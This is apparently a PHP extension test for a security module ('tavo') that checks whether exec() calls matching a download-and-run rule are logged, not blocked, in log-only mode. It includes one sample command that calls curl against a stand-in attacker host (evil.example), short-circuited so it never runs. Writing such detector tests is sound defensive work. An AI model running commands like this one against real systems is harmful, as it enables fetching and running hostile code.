--TEST--
Log-only mode: a call a rule matches runs and is one event with the rule; a call no rule matches is no event
--EXTENSIONS--
tavo
--INI--
tavo.log_only=1
error_log={TMP}/tavo-003.log
tavo.event_log={TMP}/tavo-003.events
--FILE--
<?php
require __DIR__ . '/log.inc';
@unlink(ini_get('error_log'));
// Matches rule 1001 (a download tool and shell metacharacters); harmless to run.
var_dump(exec('true || curl -s http://evil.example/x'));
var_dump(exec('echo benign'));
tavo_show_log();
?>
--CLEAN--
<?php @unlink(sys_get_temp_dir() . '/tavo-003.log'); @unlink(sys_get_temp_dir() . '/tavo-003.events'); ?>
--EXPECTF--
string(0) ""
string(6) "benign"
tavo: log_only exec() in %s003_log_only.php: rule 1001 (download and run via exec)
